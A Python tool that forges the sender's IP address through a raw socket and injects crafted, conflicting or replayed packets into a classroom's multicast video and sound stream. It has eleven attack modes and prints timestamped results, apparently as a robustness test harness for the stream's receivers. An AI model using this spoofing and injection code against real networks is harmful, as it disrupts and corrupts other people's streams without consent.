#!/usr/bin/env python3
"""A hostile host on the class's LAN that sends stream packets with the sender's address forged
(a raw socket: it needs administrator rights on that PC, nothing more). It joins the stream's
group, reads the numbers off the real packets and sends its own among them (standard library
only).

    address_forger.py --group G --port P --source ADDRESS --attack KIND [options]

KIND is one of
  next     one one-packet frame numbered as the next frame; with --seconds S, one before every
           real frame for S seconds; with --ahead N (1 to 3), numbered 1 to N frames past the newest
           in turn; with --key, key-marked and of the next key-frame interval (with --next-interval,
           of the next interval without the mark); with --cut, the frame is the first bytes of a
           real picture slice, which the decoder takes for a damaged picture
  tellings --per-frame whole one-packet frames (no parity) numbered as each of the next two frames,
           after every real frame for --seconds: each frame gets twice that many before its own
           packets, and they disagree with each other (their sequence numbers); with --key
           key-marked; with --slice each a picture slice's header (0x45 and 0x41 in turn) and junk
  keyagain makes the sender send a key frame (one key-marked junk frame of one packet, numbered as
           the next frame under the telling it will have: the receivers' decoders fail and they ask;
           again every 3 s, five times at most, until one comes), records that key frame whole (data
           and parity), follows the stream for --seconds (4 if not given), then sends the recorded
           frame once more right after the last packet of a real frame, numbered as the next frame
           with the stream's key counter and the next sequence numbers (with --next-interval the
           next key counter; with --bare without the key mark); the parity still agrees
  parity   after the last packet of every real frame for --seconds, junk parity packets for the next
           frame under the telling it will have: sequence numbers from the last one + 1, m 1, packet
           number k + 1; with --per-frame 2 two, k 2 and k 3 (a small picture's telling is one of
           them), with --per-frame 1 one, k 2 and 3 in turn
  still    its own frames continuing the stream's numbers, --rate a second for --seconds (a still
           screen sends about one frame a second)
  rivals   --per-frame packets of another group size numbered as the next frame, before every
           real frame, for --seconds; with --disagree, before each of the next two frames two
           packets that disagree with each other too (k 7 and 8, m 3)
  keywait  one key-marked packet --ahead frames past the newest, then two packets of another
           group size before every real frame for --seconds
  creep    --count first packets of a key frame, each --step frame numbers after the last,
           --per-frame after every real frame; with --pace S one every S seconds instead, and with
           --whole each a whole key frame of one packet
  behind   --per-frame whole key-marked one-packet frames --ahead frames behind the newest, every
           --pace seconds for --seconds (a seat held up meanwhile finds them among the stream's)
  sound    --count sound packets in sequence, far from the stream's numbers, 20 ms apart
  replay   the stream's last picture packet (with --sound its last sound packet too) again,
           unchanged, once the stream has been quiet --quiet seconds (a sender held up, a late
           duplicate); it waits --seconds at most for that quiet
The packets of rivals, keywait, creep, behind and tellings claim the next key-frame interval (so do
keyagain's first frames), the forged frames of next (unless --key or --next-interval), still and
parity the stream's own. It prints, with the machine's monotonic clock in ms (the clock every namespace shares):
  forge <kind> start <ms>
  forge <kind> end <ms> packets <n>
and for replay, before its end, the frame and sound numbers it sent again and the quiet it waited:
  forge replay frame <n> sound <n|none> quiet <ms>
for next, after its start, the first 16 bytes of its frames' payload in hex (the first bytes of a
real packet: whether the seats' depacketizer refuses them or passes a cut picture on depends on the
packet it copied):
  forge next payload <hex>
for keyagain, the key frame it recorded and how it sent it again:
  forge keyagain recorded frame <n> key <n> data <k> parity <m> asks <n> at <ms>
  forge keyagain again frame <n> key <n> sequence <first> mark <0|1> after <ms>
  forge keyagain no key frame asks <n>       (none came: it sends nothing more)
for parity, before its end, how many real frames of each k (data packets) it saw:
  forge parity real k <k> <n> ...
and before its end, what the payloads of the picture packets it sent began as (nal<type>, stap for an
aggregate, fu-start or fu-rest for a fragment), each with a count:
  forge <kind> payloads <what> <n> ...
"""
import argparse
import socket
import struct
import sys
import time

VIDEO, PARITY, SOUND, SOUND_REBUILT = 96, 97, 98, 99
VIDEO_HEADER = 32
SOUND_HEADER = 25
EXTENSION_PREFIX = b"\xbe\xde\x00\x01"


def now_ms():
    return int(time.monotonic() * 1000)


def after(b, a):
    """b follows a in 16-bit sequence order (as the stores count it)."""
    ahead = (b - a) & 0xFFFF
    return 0 < ahead <= 10001


class Stream:
    """What the forger has read off the stream so far."""

    def __init__(self):
        self.ssrc = None
        self.source_port = None
        self.frame = None          # newest frame number
        self.sequence = None       # newest video sequence number
        self.key_counter = 0
        self.model = None          # a real data packet to copy bytes from
        self.sound_sequence = None
        self.sound_model = None
        self.frames_seen = 0
        self.payload_size = 1022   # a parity packet tells the stream's own
        self.last_video = None     # the last real picture packet and sound packet, as they came
        self.last_sound = None
        self.last_at = None        # when the last real packet came (time.monotonic)
        self.slice = None          # the first real picture slice seen, as one NAL unit (its start)
        self.closing = False       # the last packet read was its frame's last (number k + m)

    def take(self, data, port):
        if len(data) < 13 or data[0] != 0x90:
            return None
        self.last_at = time.monotonic()
        kind = data[1] & 0x7F
        sequence, _, ssrc = struct.unpack_from(">HII", data, 2)
        self.closing = False
        if kind in (VIDEO, PARITY) and len(data) >= VIDEO_HEADER:
            frame, key_counter, k, m, number = struct.unpack_from(">HHHBH", data, 21)
            self.closing = number == k + m
            self.ssrc, self.source_port = ssrc, port
            new_frame = self.frame is None or after(frame, self.frame)
            if new_frame:
                self.frame = frame
                self.frames_seen += 1
            if self.sequence is None or after(sequence, self.sequence):
                self.sequence = sequence
            self.key_counter = key_counter
            if kind == PARITY:
                self.payload_size = len(data) - VIDEO_HEADER
            if kind == VIDEO and (self.model is None or data[1] & 0x80):
                self.model = bytes(data)
            if kind == VIDEO and self.slice is None:
                self.slice = first_slice(data[VIDEO_HEADER:])
            self.last_video = bytes(data)
            return ("frame", frame) if new_frame else ("video", frame)
        if kind in (SOUND, SOUND_REBUILT) and len(data) >= SOUND_HEADER:
            self.ssrc, self.source_port = ssrc, port
            if self.sound_sequence is None or after(sequence, self.sound_sequence):
                self.sound_sequence = sequence
            self.sound_model = bytes(data)
            self.last_sound = bytes(data)
            return ("sound", sequence)
        return None


def video_packet(stream, frame, sequence, k, m, number, key, payload, interval=0, kind=VIDEO):
    # (k, m and the payload must agree: a group with parity pads every data packet to the stream's
    # payload size, a frame without is as long as its data.)
    """A data packet (or with kind PARITY a parity packet); interval: how many key-frame intervals
    past the stream's its counter claims."""
    header = struct.pack(">BBHII", 0x90, (0x80 if key else 0) | kind, sequence & 0xFFFF, 0, stream.ssrc)
    extension = EXTENSION_PREFIX + struct.pack(">BHHHHHBHH", 0x0F, 0, 0, frame & 0xFFFF,
                                               (stream.key_counter + interval) & 0xFFFF, k, m, number, len(payload))
    return header + extension + payload


def payload_kind(packet):
    """What a video data packet's payload begins as: the NAL unit type, an FU-A fragment that begins
    its unit or goes on with one, or an aggregate; None for other packets."""
    if len(packet) <= VIDEO_HEADER or packet[1] & 0x7F != VIDEO:
        return None
    kind = packet[VIDEO_HEADER] & 31
    if kind == 28:
        return "fu-start" if len(packet) > VIDEO_HEADER + 1 and packet[VIDEO_HEADER + 1] & 0x80 else "fu-rest"
    return "stap" if kind == 24 else "nal%d" % kind


def first_slice(payload):
    """The first picture slice a video data packet's payload carries or begins (a NAL unit of its
    own, one of an aggregate, the first fragment of one), as a NAL unit; None when it carries none."""
    if not payload:
        return None
    kind = payload[0] & 31
    if kind in (1, 5):
        return bytes(payload)
    if kind == 24:
        at = 1
        while at + 3 <= len(payload):
            size = struct.unpack_from(">H", payload, at)[0]
            unit = payload[at + 2:at + 2 + size]
            if unit and unit[0] & 31 in (1, 5):
                return bytes(unit)
            at += 2 + size
    if kind == 28 and len(payload) > 2 and payload[1] & 0x80 and payload[1] & 31 in (1, 5):
        return bytes([(payload[0] & 0xE0) | (payload[1] & 31)]) + bytes(payload[2:])
    return None


def renumbered(packet, frame, key_counter, sequence, key):
    """A recorded picture or parity packet told again as another frame: its sequence number, frame
    number, key counter and (data packets) key mark rewritten. The parity covers only the bytes from
    the data length field on, so it still agrees with the data."""
    out = bytearray(packet)
    struct.pack_into(">H", out, 2, sequence & 0xFFFF)
    struct.pack_into(">HH", out, 21, frame & 0xFFFF, key_counter & 0xFFFF)
    if out[1] & 0x7F == VIDEO:
        out[1] = (0x80 if key else 0) | VIDEO
    return bytes(out)


def sound_packet(stream, sequence):
    model = bytearray(stream.sound_model)
    struct.pack_into(">H", model, 2, sequence & 0xFFFF)
    return bytes(model)


class Sender:
    """Datagrams with a forged source address, through a raw socket that writes its own IP header."""

    def __init__(self, source, group, port):
        self.source = socket.inet_aton(source)
        self.group = group
        self.destination = socket.inet_aton(group)
        self.port = port
        self.sock = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
        self.sock.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_LOOP, 0)
        self.sent = 0

    def send(self, payload, source_port):
        udp = struct.pack(">HHHH", source_port, self.port, 8 + len(payload), 0)
        # The kernel fills in the total length, the identification and the checksum.
        ip = struct.pack(">BBHHHBBH4s4s", 0x45, 0, 20 + 8 + len(payload), 0, 0x4000, 8, socket.IPPROTO_UDP, 0,
                         self.source, self.destination)
        self.sock.sendto(ip + udp + payload, (self.group, 0))
        self.sent += 1


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--group", required=True)
    parser.add_argument("--port", type=int, required=True)
    parser.add_argument("--source", required=True, help="the address to forge (the stream's sender)")
    parser.add_argument("--attack", required=True,
                        choices=["next", "still", "rivals", "keywait", "creep", "behind", "tellings", "sound",
                                 "replay", "keyagain", "parity"])
    parser.add_argument("--seconds", type=float, default=0)
    parser.add_argument("--rate", type=float, default=25)
    parser.add_argument("--per-frame", type=int, default=2)
    parser.add_argument("--ahead", type=int, default=0)
    parser.add_argument("--step", type=int, default=24)
    parser.add_argument("--count", type=int, default=0)
    parser.add_argument("--slice", action="store_true", help="next, tellings: the frame is a picture slice")
    parser.add_argument("--bare", action="store_true", help="keyagain: sent again without the key mark")
    parser.add_argument("--cut", action="store_true", help="next: the frame is a real slice's first bytes")
    parser.add_argument("--disagree", action="store_true", help="rivals: two packets that disagree")
    parser.add_argument("--pace", type=float, default=0, help="creep, behind: seconds between sends")
    parser.add_argument("--whole", action="store_true", help="creep: whole one-packet key frames")
    parser.add_argument("--key", action="store_true",
                        help="next, tellings: key-marked frames of the next key-frame interval")
    parser.add_argument("--next-interval", action="store_true",
                        help="next, keyagain: of the next key-frame interval")
    parser.add_argument("--wait", type=float, default=30, help="seconds to wait for the stream")
    parser.add_argument("--quiet", type=float, default=4, help="replay: seconds of quiet before it")
    parser.add_argument("--sound", action="store_true", help="replay: the last sound packet too")
    args = parser.parse_args()

    listen = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    listen.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    listen.bind(("", args.port))
    listen.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP,
                      socket.inet_aton(args.group) + socket.inet_aton("0.0.0.0"))
    sender = Sender(args.source, args.group, args.port)
    stream = Stream()
    forged = set()
    kinds = {}

    def read(timeout):
        """The next real packet's note, or None when none came in time."""
        listen.settimeout(max(0.001, timeout))
        try:
            data, (address, port) = listen.recvfrom(65536)
        except socket.timeout:
            return None
        if address != args.source or data in forged:
            return None
        return stream.take(data, port)

    def send(payload):
        forged.add(payload)
        what = payload_kind(payload)
        if what:
            kinds[what] = kinds.get(what, 0) + 1
        sender.send(payload, stream.source_port)

    def junk(size):
        size = min(size, stream.payload_size)
        model = stream.model[VIDEO_HEADER:] if stream.model else b""
        return (model + bytes(size))[:size]

    # The stream must be running, and for sound, sound must have come.
    deadline = time.monotonic() + args.wait
    while time.monotonic() < deadline:
        read(0.5)
        if stream.frame is not None and stream.frames_seen >= 3 and (args.attack != "sound" or stream.sound_model) \
                and (not args.cut or stream.slice):
            break
    else:
        print("forge %s no stream" % args.attack, flush=True)
        return 1

    print("forge %s start %d" % (args.attack, now_ms()), flush=True)
    end = time.monotonic() + args.seconds
    kind = args.attack
    if kind == "next":
        # One 72-byte frame of one packet, numbered as the frame that comes next: the first bytes of
        # a real packet, or (--slice) a slice of a picture, one NAL unit that reaches the decoder.
        payload = b"\x41" + junk(39) if args.slice else junk(40)
        if args.cut:
            payload = stream.slice[:40]
        print("forge next payload %s" % payload[:16].hex(), flush=True)
        sent = 0
        while True:
            note = read(1.0)
            if note and note[0] == "frame":
                ahead = 1 + sent % args.ahead if args.ahead > 0 else 1
                interval = 1 if args.key or args.next_interval else 0
                send(video_packet(stream, stream.frame + ahead, stream.sequence + ahead, 1, 0, 1, args.key, payload,
                                  interval))
                sent += 1
                if time.monotonic() >= end:
                    break
    elif kind == "still":
        frame, sequence = stream.frame, stream.sequence
        interval = 1.0 / args.rate
        due = time.monotonic()
        while time.monotonic() < end:
            frame, sequence = frame + 1, sequence + 1
            send(video_packet(stream, frame, sequence, 1, 0, 1, False, junk(40)))
            due += interval
            while time.monotonic() < due:
                read(due - time.monotonic())
    elif kind in ("rivals", "keywait"):
        per_frame = args.per_frame
        if kind == "keywait":
            per_frame = 2
            send(video_packet(stream, stream.frame + (args.ahead or 120), stream.sequence + 20000, 3, 1, 1, True,
                              junk(stream.payload_size), 1))
        while time.monotonic() < end:
            note = read(end - time.monotonic())
            if not note or note[0] != "frame":
                continue
            # Another telling of the next frame: eight data packets and two parity, of which the
            # first few come before the frame's own.
            base = stream.sequence + 100
            if args.disagree:
                for ahead in (1, 2):
                    for k in (7, 8):
                        send(video_packet(stream, stream.frame + ahead, base, k, 3, 1, False,
                                          junk(stream.payload_size), 1))
                        base += 1
                continue
            for number in range(1, per_frame + 1):
                send(video_packet(stream, stream.frame + 1, base + number - 1, 8, 2, number, False,
                                  junk(stream.payload_size), 1))
    elif kind == "tellings":
        # Whole frames of one packet without parity, each with sequence numbers of its own: the
        # tellings of a frame disagree with each other, and none is ever believed.
        told = 0
        while time.monotonic() < end:
            note = read(end - time.monotonic())
            if not note or note[0] != "frame":
                continue
            for ahead in (1, 2):
                for _ in range(args.per_frame):
                    payload = (b"\x45" if told % 2 == 0 else b"\x41") + junk(39) if args.slice else junk(40)
                    send(video_packet(stream, stream.frame + ahead, stream.sequence + 100 + told, 1, 0, 1, args.key,
                                      payload, 1))
                    told += 1
    elif kind == "keyagain":
        # An IDR slice header of zeros: every decoder fails on it.
        trigger = b"\x65" + bytes(39)
        recorded, want, asks, asked_at, key_frame = {}, None, 0, 0.0, None
        while key_frame is None:
            if want is None and time.monotonic() - asked_at >= 3.0:
                if asks == 5:
                    print("forge keyagain no key frame asks %d" % asks, flush=True)
                    break
                quiet = time.monotonic() + 10
                while (not read(1.0) or not stream.closing) and time.monotonic() < quiet:
                    pass
                counter_asked = stream.key_counter
                send(video_packet(stream, stream.frame + 1, stream.sequence + 1, 1, 0, 1, True, trigger, 1))
                asks += 1
                asked_at = time.monotonic()
                continue
            note = read(0.5)
            if not note or note[0] == "sound":
                continue
            packet = stream.last_video
            frame, key_counter, k, m = struct.unpack_from(">HHHB", packet, 21)
            if want is None and packet[1] & 0x80 and key_counter != counter_asked:
                want = frame
            if frame == want:
                recorded[struct.unpack_from(">H", packet, 28)[0]] = packet
                if len(recorded) == k + m:
                    key_frame = [recorded[number] for number in sorted(recorded)]
                    print("forge keyagain recorded frame %d key %d data %d parity %d asks %d at %d"
                          % (frame, key_counter, k, m, asks, now_ms()), flush=True)
            elif want is not None and after(frame, want) and ((frame - want) & 0xFFFF) > 25:
                # The key frame lost a packet on the way here: ask for another.
                recorded, want = {}, None
        if key_frame:
            recorded_at = time.monotonic()
            follow = recorded_at + (args.seconds or 4)
            while (time.monotonic() < follow or not stream.closing) and time.monotonic() < follow + 10:
                read(max(0.001, follow - time.monotonic()) if time.monotonic() < follow else 1.0)
            frame, key_counter = stream.frame + 1, stream.key_counter + (1 if args.next_interval else 0)
            first = stream.sequence + 1
            for i, packet in enumerate(key_frame):
                send(renumbered(packet, frame, key_counter, first + i, not args.bare))
            print("forge keyagain again frame %d key %d sequence %d mark %d after %d"
                  % (frame, key_counter, first, 0 if args.bare else 1, (time.monotonic() - recorded_at) * 1000),
                  flush=True)
    elif kind == "parity":
        told, answered, real = 0, None, {}
        while time.monotonic() < end:
            note = read(end - time.monotonic())
            if not note or note[0] == "sound" or not stream.closing:
                continue
            frame, _, k, _, _ = struct.unpack_from(">HHHBH", stream.last_video, 21)
            real[k] = real.get(k, 0) + 1
            sequence = struct.unpack_from(">H", stream.last_video, 2)[0]
            if frame == answered:
                continue
            answered = frame
            for k in (2, 3) if args.per_frame >= 2 else (2 + told % 2,):
                send(video_packet(stream, frame + 1, sequence + 1 + k, k, 1, k + 1, False, junk(stream.payload_size),
                                  0, PARITY))
            told += 1
        print("forge parity real k %s" % " ".join("%d %d" % item for item in sorted(real.items())), flush=True)
    elif kind == "creep" and args.pace > 0:
        count = args.count or 200
        creep = stream.frame + args.step
        due = time.monotonic()
        for sent in range(count):
            if args.whole:
                send(video_packet(stream, creep, stream.sequence + 20000 + sent, 1, 0, 1, True, junk(40), 1))
            else:
                send(video_packet(stream, creep, stream.sequence + 20000 + sent, 3, 1, 1, True,
                                  junk(stream.payload_size), 1))
            creep += args.step
            due += args.pace
            while time.monotonic() < due:
                read(due - time.monotonic())
    elif kind == "behind":
        due = time.monotonic()
        sent = 0
        while time.monotonic() < end:
            for i in range(args.per_frame):
                send(video_packet(stream, stream.frame - args.ahead + i, stream.sequence + 20000 + sent, 1, 0, 1, True,
                                  junk(40), 1))
                sent += 1
            due += args.pace or 0.3
            while time.monotonic() < due:
                read(due - time.monotonic())
    elif kind == "creep":
        count = args.count or 200
        creep = stream.frame + args.step
        sent = 0
        while sent < count:
            note = read(1.0)
            if not note or note[0] != "frame":
                continue
            for _ in range(min(args.per_frame, count - sent)):
                send(video_packet(stream, creep, stream.sequence + 20000 + sent, 3, 1, 1, True,
                                  junk(stream.payload_size), 1))
                creep += args.step
                sent += 1
    elif kind == "replay":
        end = time.monotonic() + (args.seconds or 60)
        while time.monotonic() < end:
            read(0.02)
            quiet = time.monotonic() - stream.last_at
            if quiet >= args.quiet:
                sound = "none"
                send(stream.last_video)
                if args.sound and stream.last_sound:
                    send(stream.last_sound)
                    sound = struct.unpack_from(">H", stream.last_sound, 2)[0]
                frame = struct.unpack_from(">H", stream.last_video, 21)[0]
                print("forge replay frame %d sound %s quiet %d" % (frame, sound, quiet * 1000), flush=True)
                break
    elif kind == "sound":
        count = args.count or 8
        first = stream.sound_sequence + 30000
        for i in range(count):
            send(sound_packet(stream, first + i))
            time.sleep(0.02)
    if kinds:
        print("forge %s payloads %s" % (kind, " ".join("%s %d" % item for item in sorted(kinds.items()))), flush=True)
    print("forge %s end %d packets %d" % (kind, now_ms(), sender.sent), flush=True)
    return 0


if __name__ == "__main__":
    sys.exit(main())
